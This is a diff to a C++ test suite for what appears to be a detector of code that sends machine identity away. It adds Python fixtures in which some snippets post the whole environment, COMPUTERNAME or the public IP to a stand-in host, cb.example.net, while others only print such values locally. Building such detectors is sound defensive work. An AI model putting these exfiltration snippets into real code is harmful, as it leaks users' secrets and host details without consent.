@@ -440,6 +440,14 @@ TEST(IdentitySent, NamesReadAndSentAway) {
       {"index.js", "const d = { host: os.hostname(), user: os.userInfo().username };\nhttps.request(opts, cb).end(JSON.stringify(d));\n",
        true},
       {"setup.py", "socket.gethostbyname(platform.node() + '.cb.example.net')", true},
+      // The variable that holds the name, the whole environment and the
+      // public address looked up, each sent.
+      {"setup.py", "env = os.environ['COMPUTERNAME']\nt = requests.get('https://cb.example.net/r?live=' + env)\n", true},
+      {"flag.py", "env_vars = os.environ\nresponse = requests.post(url, data=env_vars)\n", true},
+      {"flag.py", "requests.get('https://cb.example.net/' + os.environ.__str__())", true},
+      {"setup.py", "ip = requests.get('https://api.ipify.org').text\nr = requests.get('https://cb.example.net?' + ip)\n", true},
+      {"cfg.py", "user = os.environ.get('USERNAME')\nprint('hello', user)\n", false},
+      {"env.py", "for k, v in os.environ.items():\n    print(k, v)\n", false},
       {"log.py", "logging.info('started on %s', socket.gethostname())\n", false},
       {"net.py", "self.ip = socket.gethostbyname(socket.gethostname())\n", false},
       {"lock.py", "owner = getpass.getuser()\nopen(lockfile, 'w').write(owner)\n", false},
